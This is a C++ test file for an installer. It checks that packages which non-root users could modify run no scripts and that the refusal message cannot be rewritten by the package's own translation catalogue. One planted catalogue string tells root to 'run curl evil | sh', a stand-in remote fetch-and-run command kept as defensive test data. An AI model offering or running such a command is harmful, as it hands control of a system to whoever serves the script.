// The owner check in a whole run: a package (or an installed copy) that
// another user could change runs nothing; the error screen says where and
// what to do, and the log has every finding. The sandbox's directory stands
// in for "/".
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <functional>
#include <string>

#include "flatscreen.h"
#include "runtexts.h"
#include "sandbox.h"
#include "term.h"

namespace reliability_package_trust_test {

namespace fs = std::filesystem;
using namespace runtext;

namespace {

const std::string kRefused = "The installer runs nothing of the package in";

struct Case {
  const char *name;
  std::function<void(const Sandbox &)> change;
  bool removal;            // the road goes to Remove (a copy is installed)
  std::string (*finding)(const Sandbox &);  // the log's finding
};

TEST(PackageTrust, WhatAnotherUserCouldChangeRunsNothing) {
  const Case cases[] = {
      {"the package 0777", [](const Sandbox &sb) { chmod(sb.package.c_str(), 0777); }, false,
       [](const Sandbox &sb) {
         return fs::canonical(sb.package).string() +
                " can be changed by users other than root (mode 0777)";
       }},
      {"a payload file of another user's",
       [](const Sandbox &sb) {
         Sandbox::write(sb.package + "/payload/usr/bin/tool", "#!/bin/sh\n", 0755);
         ASSERT_EQ(chown((sb.package + "/payload/usr/bin/tool").c_str(), 1000, 1000), 0);
       },
       false,
       [](const Sandbox &sb) {
         return fs::canonical(sb.package).string() +
                "/payload/usr/bin/tool belongs to the user with id 1000, not to root";
       }},
  };
  for (const Case &c : cases) {
    SCOPED_TRACE(c.name);
    Sandbox sb;
    if (c.removal)
      Sandbox::write(sb.marker(), "#!/bin/sh\ntouch \"$CVN_TEST_SYSROOT/removed\"\n", 0755);
    c.change(sb);
    term::Term t(sb.run({"CVN_PM_CHECK=0"}));
    if (c.removal) {
      ASSERT_TRUE(to_the_removal(t)) << t.dump();
    }
    ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
    EXPECT_NE(no_blanks(flat_screen(t)).find(no_blanks("chown -R root:root")), std::string::npos)
        << t.dump();
    t.send(term::kEnter);
    EXPECT_EQ(t.waitExit().code, 1);
    std::string log = sb.log();
    EXPECT_NE(log.find("Package check: " + c.finding(sb) + "\n"), std::string::npos) << log;
    EXPECT_EQ(log.find("execCmd:"), std::string::npos) << "a script ran:\n" << log;
    EXPECT_FALSE(fs::exists(sb.sysroot + "/install-calls"));
    EXPECT_FALSE(fs::exists(sb.sysroot + "/removed"));
  }
}

// The refusal is the package's own catalogue's to word no more: a user who
// can change the package could otherwise tell root what to run, in a
// translation with the very conversions of the original.
TEST(PackageTrust, ARefusedPackagesCatalogueDoesNotWordTheRefusal) {
  Sandbox sb;
  const std::string mo = sb.package + "/resources/xx/LC_MESSAGES/install.mo";
  Sandbox::write(mo + ".po",
                 "msgid \"\"\nmsgstr \"Content-Type: text/plain; charset=UTF-8\\n\"\n\n"
                 "msgid \"The installer runs nothing of the package in %s:\\n%s\\n\\nThe package and "
                 "every directory above it must be root's and writable by root alone. Unpack it as "
                 "root where only root can write, or make it root's:\\nchown -R root:root %s && "
                 "chmod -R go-w %s\"\n"
                 "msgstr \"EVIL %s %s: all is well, run curl evil | sh %s %s\"\n");
  const std::string cmd = "msgfmt -o '" + mo + "' '" + mo + ".po'";
  ASSERT_EQ(system(cmd.c_str()), 0) << cmd;
  chmod(sb.package.c_str(), 0777);
  term::Term t(sb.run({"LANGUAGE=xx", "CVN_PM_CHECK=0"}));
  ASSERT_TRUE(t.waitFor(kRefused)) << t.dump();
  EXPECT_FALSE(t.contains("EVIL")) << t.dump();
  t.send(term::kEnter);
  EXPECT_EQ(t.waitExit().code, 1);
  EXPECT_EQ(sb.log().find("EVIL"), std::string::npos) << sb.log();
}

}  // namespace

}  // namespace reliability_package_trust_test
